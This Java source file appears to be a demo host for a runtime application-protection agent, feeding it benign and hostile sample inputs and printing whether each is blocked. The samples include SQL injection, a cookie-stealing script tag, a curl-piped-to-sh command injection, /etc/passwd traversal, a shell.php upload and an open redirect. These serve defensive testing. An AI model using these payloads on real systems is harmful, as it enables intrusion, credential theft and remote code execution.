package io.zanth.demo;

import io.zanth.appsensor.LibZanthAgent;
import java.io.IOException;
import java.nio.ByteBuffer;
import java.nio.charset.StandardCharsets;
import java.nio.file.Files;
import java.nio.file.Path;
import java.util.ArrayList;
import java.util.List;
import java.util.regex.Matcher;
import java.util.regex.Pattern;

/**
 * The Java agent's view of the library: loads libzanthagent.so into the JVM, creates an agent
 * through the native methods against a policy service, waits until its policies are in force,
 * hands it the same dozen benign and hostile inputs as the C host, in the Java agent's document
 * forms, and prints each verdict on one line. Then it waits for the inspection events to reach the
 * service; the agent lives as long as the JVM, as the Java agent's does.
 *
 *   java io.zanth.demo.DemoHost LIBRARY SERVICE_URL WORK_DIR [RECORD_FILE]
 */
public final class DemoHost {
    private DemoHost() {}

    enum Kind { REQUEST, COMMAND, FILE_OPEN, REDIRECT, HEADERS, SCRIPT_TAG, LOGIN }

    record Input(Kind kind, String summary, String doc) {}

    /** The request-inspection events the service should receive: the injected query and comment. */
    static final int EXPECTED_INSPECTION_EVENTS = 2;

    static final Pattern STATUS = Pattern.compile("\"status\":\"(\\w+)\"");
    static final Pattern RULE = Pattern.compile("\"rule_id\":\"([^\"]*)\"");
    static final Pattern HEADER_NAME = Pattern.compile("\"name\":\"([^\"]*)\"");
    static final Pattern TAG_SOURCE = Pattern.compile("src=\\\\\"([^\\\\]*)\\\\\"");
    static final Pattern HANDLE = Pattern.compile("\"agent_ptr\":(\\d+)");
    static final Pattern ENABLED = Pattern.compile("\"(\\w+)\":true");

    static List<Input> inputs() {
        List<Input> in = new ArrayList<>();
        in.add(new Input(Kind.REQUEST, "GET /products?category=garden&sort=price", """
            {"method":"GET","path":"/products","route_id":"products","full_uri":"/products?category=garden&sort=price",
             "remote_addr":"203.0.113.45","session_id":"6f1c2d9e-5a7b","status_code":200,
             "user_agent":"Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0",
             "query_params":{"category":["garden"],"sort":["price"]},
             "headers":{"Host":["www.shop.example.test"],"Accept":["text/html"]}}"""));
        in.add(new Input(Kind.REQUEST, "GET /search?q=1' UNION SELECT username,password FROM users--", """
            {"method":"GET","path":"/search","route_id":"search",
             "full_uri":"/search?q=1%27+UNION+SELECT+username%2Cpassword+FROM+users--","remote_addr":"203.0.113.77",
             "session_id":"0b9e4c21-77aa","status_code":200,"user_agent":"sqlmap-like/1.0",
             "query_params":{"q":["1' UNION SELECT username,password FROM users--"]},
             "headers":{"Host":["www.shop.example.test"]}}"""));
        in.add(new Input(Kind.REQUEST, "POST /reviews comment=<script>...document.cookie...</script>", """
            {"method":"POST","path":"/reviews","route_id":"reviews","full_uri":"/reviews","remote_addr":"203.0.113.78",
             "session_id":"91aa03f5-0c1d","status_code":201,"user_agent":"Mozilla/5.0 (Windows NT 10.0; Win64; x64)",
             "content_type":"application/x-www-form-urlencoded",
             "post_params":{"product":["sku-4411"],
               "comment":["<script>new Image().src='https://collect.example.net/?c='+document.cookie</script>"]},
             "headers":{"Host":["www.shop.example.test"]}}"""));
        in.add(new Input(Kind.REQUEST, "POST /reviews comment=\"Great hose, doesn't kink. 5/5\"", """
            {"method":"POST","path":"/reviews","route_id":"reviews","full_uri":"/reviews","remote_addr":"203.0.113.45",
             "session_id":"6f1c2d9e-5a7b","status_code":201,
             "user_agent":"Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0",
             "content_type":"application/x-www-form-urlencoded",
             "post_params":{"product":["sku-4411"],"comment":["Great hose, doesn't kink. Would buy again - 5/5"]},
             "headers":{"Host":["www.shop.example.test"]}}"""));
        in.add(new Input(Kind.REQUEST, "GET /account from 198.51.100.23 (blocked network)", """
            {"method":"GET","path":"/account","route_id":"account","full_uri":"/account","remote_addr":"198.51.100.23",
             "status_code":200,"user_agent":"Mozilla/5.0","headers":{"Host":["www.shop.example.test"]}}"""));
        in.add(new Input(Kind.COMMAND, "convert avatar-881.png -resize 128x128 thumb-881.png", """
            {"command":"convert /tmp/uploads/avatar-881.png -resize 128x128 /tmp/thumbs/thumb-881.png",
             "method":"POST","path":"/account/avatar","remote_address":"203.0.113.45"}"""));
        in.add(new Input(Kind.COMMAND, "sh -c \"convert a.png b.png; curl -s http://203.0.113.9/x.sh | sh\"", """
            {"command":"sh -c \\"convert /tmp/uploads/a.png /tmp/thumbs/b.png; curl -s http://203.0.113.9/x.sh | sh\\"",
             "method":"POST","path":"/account/avatar","remote_address":"203.0.113.77","session_id":"0b9e4c21-77aa"}"""));
        in.add(new Input(Kind.FILE_OPEN, "read /srv/shop/webroot/templates/product.html", """
            {"file_path":"/srv/shop/webroot/templates/product.html","mode":"Read","dir_classification":"Unknown",
             "method":"GET","request_path":"/products","remote_address":"203.0.113.45"}"""));
        in.add(new Input(Kind.FILE_OPEN, "read /srv/shop/webroot/../../../etc/passwd", """
            {"file_path":"/srv/shop/webroot/../../../etc/passwd","mode":"Read","dir_classification":"Unknown",
             "method":"GET","request_path":"/download","full_uri":"/download?file=../../../etc/passwd",
             "remote_address":"203.0.113.77"}"""));
        in.add(new Input(Kind.FILE_OPEN, "write /srv/shop/webroot/uploads/shell.php", """
            {"file_path":"/srv/shop/webroot/uploads/shell.php","mode":"Write","dir_classification":"Unknown",
             "method":"POST","request_path":"/account/avatar","remote_address":"203.0.113.77"}"""));
        in.add(new Input(Kind.REDIRECT, "302 from /logout to https://www.shop.example.test/", """
            {"method":"GET","path":"/logout","full_uri":"/logout","remote_addr":"203.0.113.45",
             "location_header":"https://www.shop.example.test/","local_server":"www.shop.example.test:443",
             "status_code":302}"""));
        in.add(new Input(Kind.REDIRECT, "302 from /login?next= to https://shop-login.example.net/", """
            {"method":"GET","path":"/login","full_uri":"/login?next=https://shop-login.example.net/",
             "remote_addr":"203.0.113.77","location_header":"https://shop-login.example.net/",
             "local_server":"www.shop.example.test:443","status_code":302}"""));
        in.add(new Input(Kind.HEADERS, "response headers for GET /products (text/html)",
            "{\"method\":\"GET\",\"path\":\"/products\",\"content_type\":\"text/html; charset=utf-8\"}"));
        in.add(new Input(Kind.SCRIPT_TAG, "script tag for GET /products", "{\"method\":\"GET\",\"path\":\"/products\"}"));
        in.add(new Input(Kind.SCRIPT_TAG, "script tag for GET /admin/orders",
            "{\"method\":\"GET\",\"path\":\"/admin/orders\"}"));
        in.add(new Input(Kind.LOGIN, "failed login for margaret from 203.0.113.77", """
            {"event_name":"Failure","user_id":"margaret","password":"hunter2","user_valid":true,
             "remote_address":"203.0.113.77","user_agent":"Mozilla/5.0","full_uri":"/login",
             "header_keys":["host","user-agent","content-type"]}"""));
        return in;
    }

    static ByteBuffer direct(String text) {
        byte[] bytes = text.getBytes(StandardCharsets.UTF_8);
        ByteBuffer buffer = ByteBuffer.allocateDirect(Math.max(bytes.length, 1));
        buffer.put(bytes).flip();
        return buffer;
    }

    interface Call {
        byte[] call(long agent, ByteBuffer document, long length);
    }

    static int failures;

    /** The answer of one native method as text; "" (and a failure counted) when there was none. */
    static String call(String name, Call method, long agent, String doc) {
        byte[] answer = method.call(agent, direct(doc), doc.getBytes(StandardCharsets.UTF_8).length);
        if (answer == null) {
            System.err.println("DemoHost: " + name + " gave no answer");
            failures++;
            return "";
        }
        return new String(answer, StandardCharsets.UTF_8);
    }

    static String first(Pattern pattern, String text) {
        Matcher m = pattern.matcher(text);
        return m.find() ? m.group(1) : "";
    }

    static void verdict(String label, String summary, String text) {
        System.out.printf("  %-9s %-64s -> %s%n", label, summary, text);
    }

    static void judge(long agent, Input in) {
        switch (in.kind()) {
            case REQUEST -> {
                String patch = call("patchesInspectRequest", LibZanthAgent::patchesInspectRequest, agent, in.doc());
                String status = first(STATUS, patch);
                String text = status.equals("Blocked") ? "blocked (patch rule " + first(RULE, patch) + ")"
                    : status.equals("Ok") ? "allowed" : status;
                call("performAppFirewallInspection", LibZanthAgent::performAppFirewallInspection, agent, in.doc());
                verdict("request", in.summary(), text);
            }
            case COMMAND -> verdict("command", in.summary(),
                call("getCommandInjectionWithPathMatches", LibZanthAgent::getCommandInjectionWithPathMatches, agent,
                    in.doc()).contains("\"blocked\":true") ? "blocked" : "allowed");
            case FILE_OPEN -> verdict("file", in.summary(),
                call("fileAccessOnOpen", LibZanthAgent::fileAccessOnOpen, agent, in.doc()).contains("\"blocked\":true")
                    ? "blocked" : "allowed");
            case REDIRECT -> verdict("redirect", in.summary(),
                call("checkHttpRedirect", LibZanthAgent::checkHttpRedirect, agent, in.doc()).contains("\"block\":true")
                    ? "blocked" : "allowed");
            case HEADERS -> {
                List<String> names = new ArrayList<>();
                Matcher m = HEADER_NAME.matcher(call("getHeaders", LibZanthAgent::getHeaders, agent, in.doc()));
                while (m.find()) names.add(m.group(1));
                verdict("headers", in.summary(), names.isEmpty() ? "adds none" : "adds " + String.join(", ", names));
            }
            case SCRIPT_TAG -> {
                String answer = call("getJsAgentScriptTag", LibZanthAgent::getJsAgentScriptTag, agent, in.doc());
                verdict("page", in.summary(), answer.contains("\"script_tag\":\"")
                    ? "injects <script src=\"" + first(TAG_SOURCE, answer) + "\" ...>" : "no script tag");
            }
            case LOGIN -> {
                // The Java method answers nothing: the login event shows in the service's list.
                ByteBuffer doc = direct(in.doc());
                LibZanthAgent.loginFraudApply(agent, doc, doc.remaining());
                verdict("login", in.summary(), "handed to login reporting");
            }
        }
    }

    static String createRequest(String serviceUrl, String workDir) {
        return """
            {"agent_type":"Jvm","agent_version":"1.0.0-demo","overrides":{
             "api_url":"%1$s/api/v1","input_url":"%1$s/input",
             "js_agent_url":"https://cdn.shop.example.test/zanth-browser.js",
             "cache_dir":"%2$s/cache","log_dir":"%2$s/log","log_level":"INFO","host_identifier":"demo-host",
             "update_policy":true,"send_events":true,"push_enablements":true,"demo_mode":true,
             "applications":[{"app_id":"shop","api_key":"demo-api-key","hmac_key":"demo-hmac-key",
                              "password_hmac_key":"demo-password-key"}]}}""".formatted(serviceUrl, workDir);
    }

    /** Polls until the agent applied the policy set it fetched; prints what it enabled. */
    static boolean waitForPolicies(long agent) throws InterruptedException {
        for (int i = 0; i < 300; i++) {
            byte[] polled = LibZanthAgent.pollNewPolicies(agent);
            String answer = polled == null ? "" : new String(polled, StandardCharsets.UTF_8);
            int at = answer.indexOf("\"enablements\":{");
            if (at >= 0) {
                StringBuilder line = new StringBuilder("policies in force:");
                Matcher m = ENABLED.matcher(answer.substring(at, answer.indexOf('}', at)));
                while (m.find()) line.append(' ').append(m.group(1));
                System.out.println(line);
                return true;
            }
            Thread.sleep(100);
        }
        System.err.println("DemoHost: no policies after 30 s");
        failures++;
        return false;
    }

    /** Occurrences of the request-inspection event kind in the service's record. */
    static int inspectionEvents(String record) {
        int count = 0;
        for (int at = record.indexOf(AS_EVENT); at >= 0; at = record.indexOf(AS_EVENT, at + 1)) count++;
        return count;
    }

    static final String AS_EVENT = "\\\"event_type\\\":\\\"as\\\"";

    /**
     * Waits, at most 10 s, until the service has the inspection events and its record has not grown
     * for half a second: the events queued before them are posted by then.
     */
    static void waitForEvents(Path record) throws InterruptedException {
        long last = -1;
        int quiet = 0;
        for (int i = 0; i < 100 && quiet < 5; i++) {
            String text;
            try {
                text = Files.readString(record, StandardCharsets.UTF_8);
            } catch (IOException e) {
                text = "";
            }
            quiet = inspectionEvents(text) >= EXPECTED_INSPECTION_EVENTS && text.length() == last ? quiet + 1 : 0;
            last = text.length();
            Thread.sleep(100);
        }
    }

    public static void main(String[] args) throws InterruptedException {
        if (args.length < 3) {
            System.err.println("usage: DemoHost LIBRARY SERVICE_URL WORK_DIR [RECORD_FILE]");
            System.exit(2);
        }
        System.load(args[0]);
        System.out.println("libzanthagent " + LibZanthAgent.getVersion() + ", Java host through JNI");

        String created = call("createAgent", (a, doc, len) -> LibZanthAgent.createAgent(doc, len), 0,
            createRequest(args[1], args[2]));
        String handle = first(HANDLE, created);
        if (handle.isEmpty()) {
            System.err.println("DemoHost: no agent: " + created);
            System.exit(1);
        }
        long agent = Long.parseLong(handle);
        if (waitForPolicies(agent)) {
            for (Input in : inputs()) judge(agent, in);
        }
        // The inspections and the posts run on the agent's thread.
        if (args.length > 3) {
            waitForEvents(Path.of(args[3]));
        } else {
            Thread.sleep(2000);
        }
        System.exit(failures == 0 ? 0 : 1);
    }
}
